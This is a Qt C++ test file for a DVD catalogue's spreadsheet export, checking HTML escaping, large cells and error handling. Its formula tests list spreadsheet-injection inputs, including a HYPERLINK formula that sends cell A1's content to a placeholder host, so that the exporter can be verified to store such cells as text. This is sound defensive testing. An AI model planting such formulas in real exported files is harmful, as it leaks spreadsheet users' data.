#include "Archivio.h"
#include "Esportazione.h"
#include "LimiteFile.h"
#include "Testo.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

namespace {
QByteArray leggi(const QString &p) {
    QFile f(p);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}
QByteArray golden(const char *nome) {
    return leggi(QStringLiteral(CINARCA_TEST_DATA "/") + QLatin1String(nome));
}

// Three records: an escaped title, accents and blanks around a value, a field holding markup.
void riempiTre(ArchivioDVD &a) {
    const QStringList titoli = {"Fast & Furious", "  La vita è bella  ", "<b>Grassetto</b>"};
    for (int i = 0; i < 3; ++i) {
        SchedaDVD s;
        for (int c = 0; c < 20; ++c)
            s.setCampo(campoN(c), QStringLiteral("%1-%2").arg(i + 1).arg(c + 1));
        s.setCampo(Campo::Titolo, titoli[i]);
        s.setCampo(Campo::File01, QStringLiteral("allegato.pdf")); // never exported
        a.subAccodaScheda(s);
    }
}
} // namespace

class TestEsportazione final : public QObject {
    Q_OBJECT
private slots:
    void init() { QVERIFY(m_dir.isValid()); }
    void collezioneVuota();
    void treSchede();
    void rigaDellaGrigliaUgualeAlFile();
    void erroreLasciaIlVecchioFile();
    void cellaLunghissima_data();
    void cellaLunghissima();
    void molteSchede_data();
    void molteSchede();
    void formuleComeTesto_data();
    void formuleComeTesto();

private:
    QString percorso(const char *nome) const { return m_dir.filePath(QLatin1String(nome)); }
    QTemporaryDir m_dir;
};

void TestEsportazione::collezioneVuota() {
    ArchivioDVD a;
    a.subApriArchivio(percorso("vuota.dvd"));
    QVERIFY_THROWS_NO_EXCEPTION(Esportazione::esportaArchivio(a, percorso("vuota.xls")));
    const QByteArray dati = leggi(percorso("vuota.xls"));
    QCOMPARE(dati, golden("esportazione_vuota.xls"));
    QVERIFY(dati.startsWith("<html "));
    QVERIFY(dati.endsWith("</html>"));
    QVERIFY(!dati.contains('\n') && !dati.contains('\r'));
    QCOMPARE(dati.count("<tr>"), 11);
}

void TestEsportazione::treSchede() {
    ArchivioDVD a;
    a.subApriArchivio(percorso("tre.dvd"));
    riempiTre(a);
    QVERIFY_THROWS_NO_EXCEPTION(Esportazione::esportaArchivio(a, percorso("tre.xls")));
    const QByteArray dati = leggi(percorso("tre.xls"));
    QCOMPARE(dati, golden("esportazione_tre.xls"));
    QVERIFY(dati.contains("<td style=\"text-align: left;\">Fast &amp; Furious</td>"));
    QVERIFY(dati.contains("<td style=\"text-align: left;\">&lt;b&gt;Grassetto&lt;/b&gt;</td>"));
    QVERIFY(dati.contains("<td style=\"text-align: left;\">La vita \xE8 bella</td>"));
    QVERIFY(!dati.contains("allegato.pdf"));
}

void TestEsportazione::rigaDellaGrigliaUgualeAlFile() {
    // The window writes grid texts; the result must be the bytes of the file path.
    Esportazione::Scrittore s(percorso("griglia.xls"));
    QVERIFY(s.inizia());
    for (int i = 0; i < 3; ++i) {
        const QStringList titoli = {"Fast & Furious", "  La vita è bella  ", "<b>Grassetto</b>"};
        QStringList celle;
        for (int c = 0; c < 20; ++c)
            celle.append(QStringLiteral("%1-%2").arg(i + 1).arg(c + 1));
        celle[0] = titoli[i];
        QVERIFY(s.riga(celle));
    }
    QVERIFY(s.termina());
    QCOMPARE(leggi(percorso("griglia.xls")), golden("esportazione_tre.xls"));
}

void TestEsportazione::erroreLasciaIlVecchioFile() {
    if (!LimiteFile::disponibile())
        QSKIP("no file-size limit on this system");
    const QString uscita = percorso("vecchio.xls");
    {
        QFile f(uscita);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write("vecchio");
    }
    ArchivioDVD a;
    a.subApriArchivio(percorso("molte.dvd"));
    riempiTre(a);
    const QByteArray tre = leggi(percorso("molte.dvd"));
    a.accodaSchede(tre.repeated(199).constData(), 3 * 199);
    QString errore;
    try {
        LimiteFile limite(64 * 1024);
        Esportazione::esportaArchivio(a, uscita);
    } catch (const ErroreScrittura &e) {
        errore = QString::fromUtf8(e.what());
    }
    QVERIFY(!errore.isEmpty());
    QCOMPARE(leggi(uscita), QByteArray("vecchio"));
    QVERIFY_THROWS_EXCEPTION(ErroreScrittura, Esportazione::esportaArchivio(a, percorso("manca/x.xls")));
}

void TestEsportazione::cellaLunghissima_data() {
    // A cell far longer than any field, in the first or the last column, escaped or not.
    QTest::addColumn<int>("colonna");
    QTest::addColumn<QString>("testo");
    QTest::addColumn<QByteArray>("attesa");
    QTest::newRow("plain, first column") << 0 << QString(300000, u'a') << QByteArray(300000, 'a');
    QTest::newRow("all escaped, last column") << 19 << QString(300000, u'&') << QByteArray("&amp;").repeated(300000);
    QTest::newRow("mixed, blanks around")
        << 5 << "  " + QStringLiteral("<è>").repeated(100000) + "  " << QByteArray("&lt;\xE8&gt;").repeated(100000);
}

void TestEsportazione::cellaLunghissima() {
    QFETCH(int, colonna);
    QFETCH(QString, testo);
    QFETCH(QByteArray, attesa);
    // The same document with a short marker in that cell, written by the same writer, is the reference.
    auto scrivi = [](const QString &percorso, int quale, const QString &cella) {
        Esportazione::Scrittore s(percorso);
        s.inizia();
        QStringList celle;
        for (int c = 0; c < 20; ++c)
            celle.append(QStringLiteral("c%1").arg(c));
        s.riga(celle);
        celle[quale] = cella;
        s.riga(celle);
        s.rigaVuota();
        return s.termina();
    };
    QVERIFY(scrivi(percorso("lunga.xls"), colonna, testo));
    // Not starting with '@': such a cell is written as text only (formuleComeTesto).
    QVERIFY(scrivi(percorso("segno.xls"), colonna, QStringLiteral("SEGNO@@")));
    QByteArray riferimento = leggi(percorso("segno.xls"));
    QCOMPARE(riferimento.count("SEGNO@@"), 1);
    riferimento.replace("SEGNO@@", attesa);
    QCOMPARE(leggi(percorso("lunga.xls")), riferimento);
}

void TestEsportazione::molteSchede_data() {
    // Around the blocks the rows are made in (256 records, two sides, two blocks a side): one record, one
    // block, one past it, and enough for every block to be made again several times.
    QTest::addColumn<int>("schede");
    for (const int n : {1, 256, 257, 513, 2049, 3001})
        QTest::newRow(qPrintable(QString::number(n))) << n;
}

void TestEsportazione::molteSchede() {
    // The file is the one a row-by-row writer makes of the same records, whatever the number of them; every
    // field of some records is full of characters to escape, so a block's buffer has to grow.
    QFETCH(int, schede);
    QFile::remove(percorso("molte.dvd"));
    ArchivioDVD a;
    a.subApriArchivio(percorso("molte.dvd"));
    QByteArray tutte;
    for (int n = 1; n <= schede; ++n) {
        SchedaDVD s;
        for (int c = 0; c < 20; ++c) {
            const int capacita = info(campoN(c)).capacita;
            s.setCampo(campoN(c), n % 97 == 0 ? QString(capacita, u'&')
                                              : QStringLiteral(" %1 <%2> & %3 ").arg(n).arg(c).arg(n * c));
        }
        tutte.append(s.dati(), kDimensioneScheda);
    }
    a.accodaSchede(tutte.constData(), schede);
    QVERIFY_THROWS_NO_EXCEPTION(Esportazione::esportaArchivio(a, percorso("molte.xls")));

    Esportazione::Scrittore riferimento(percorso("riga_per_riga.xls"));
    QVERIFY(riferimento.inizia());
    for (int n = 0; n < schede; ++n) {
        const VistaScheda scheda(tutte.constData() + n * kDimensioneScheda);
        std::array<QByteArrayView, 20> celle;
        for (int i = 0; i < 20; ++i)
            celle[i] = scheda.grezzo(Esportazione::kColonne[i].campo);
        QVERIFY(riferimento.rigaGrezza(celle));
    }
    QVERIFY(riferimento.termina());
    const QByteArray attesa = leggi(percorso("riga_per_riga.xls"));
    QCOMPARE(attesa.count("<tr>"), schede + 1);
    QVERIFY(leggi(percorso("molte.xls")) == attesa);
}

namespace {
// The first cell of the second line of a CSV file (the first record's title), unquoted.
QString primaCellaDelPrimoRecord(const QByteArray &csv) {
    const qsizetype a = csv.indexOf('\n');
    if (a < 0)
        return {};
    QByteArrayView riga = QByteArrayView(csv).sliced(a + 1);
    QByteArray cella;
    if (riga.startsWith('"')) {
        for (qsizetype i = 1; i < riga.size(); ++i) {
            if (riga[i] == '"' && i + 1 < riga.size() && riga[i + 1] == '"')
                cella.append('"'), ++i;
            else if (riga[i] == '"')
                break;
            else
                cella.append(riga[i]);
        }
    } else {
        qsizetype fine = 0;
        while (fine < riga.size() && riga[fine] != ',' && riga[fine] != '\n' && riga[fine] != '\r')
            ++fine;
        cella = riga.first(fine).toByteArray();
    }
    return QString::fromUtf8(cella);
}
} // namespace

void TestEsportazione::formuleComeTesto_data() {
    // Texts a spreadsheet would compute; the last, an ordinary title, keeps the cell it always had.
    QTest::addColumn<QString>("titolo");
    QTest::addColumn<bool>("formato");
    QTest::newRow("=") << "=1+1" << true;
    QTest::newRow("= con collegamento") << "=HYPERLINK(\"http://esempio.it/?\"&A1,\"clic\")" << true;
    QTest::newRow("+") << "+1+2" << true;
    QTest::newRow("-") << "-1+2" << true;
    QTest::newRow("@") << "@SUM(1,2)" << true;
    QTest::newRow("tabulazione poi =") << "\t=1+1" << true;
    QTest::newRow("a capo poi =") << "\r=1+1" << true;
    QTest::newRow("titolo comune") << "1+1=2" << false;
}

void TestEsportazione::formuleComeTesto() {
    QFETCH(QString, titolo);
    QFETCH(bool, formato);
    // One file per row: LibreOffice names its output after its input.
    static int riga = 0;
    const QString nome = QStringLiteral("formula%1").arg(++riga);
    ArchivioDVD a;
    a.subApriArchivio(percorso(qPrintable(nome + ".dvd")));
    SchedaDVD s;
    s.setCampo(Campo::Titolo, titolo);
    s.setCampo(Campo::Regista, QStringLiteral("Regista"));
    a.subAccodaScheda(s);
    const QString xls = percorso(qPrintable(nome + ".xls"));
    QVERIFY_THROWS_NO_EXCEPTION(Esportazione::esportaArchivio(a, xls));
    // The visible text as typed (the blanks around it trimmed, as for every cell); only the cell's opening tag
    // says "text".
    const QByteArray dati = leggi(xls);
    const QByteArray visibile = Testo::aCp1252(titolo.trimmed()).replace("&", "&amp;");
    const QByteArray soloTesto = "<td style=\"text-align: left; mso-number-format:'\\@';\" sdnum=\"1040;0;@\">";
    QCOMPARE(dati.count(soloTesto + visibile + "</td>"), formato ? 1 : 0);
    QCOMPARE(dati.count(soloTesto), formato ? 1 : 0);
    QCOMPARE(dati.count("<td style=\"text-align: left;\">" + visibile + "</td>"), formato ? 0 : 1);

    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty())
        QSKIP("LibreOffice (soffice) non è installato: la lettura della cella con LibreOffice non è stata provata "
              "(apt-get install libreoffice-calc-nogui).");
    // A profile of its own, so no other LibreOffice and no setting of the machine's user is involved.
    QProcess p;
    p.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + percorso("profilo_libreoffice"),
                      QStringLiteral("--headless"), QStringLiteral("--convert-to"),
                      QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76"), QStringLiteral("--outdir"),
                      m_dir.path(), xls});
    QVERIFY(p.waitForFinished(180000));
    QCOMPARE(p.exitCode(), 0);
    const QByteArray csv = leggi(percorso(qPrintable(nome + ".csv")));
    QVERIFY2(!csv.isEmpty(), p.readAllStandardError().constData());
    QCOMPARE(primaCellaDelPrimoRecord(csv), titolo.trimmed());
}

QTEST_APPLESS_MAIN(TestEsportazione)
#include "tst_esportazione.moc"
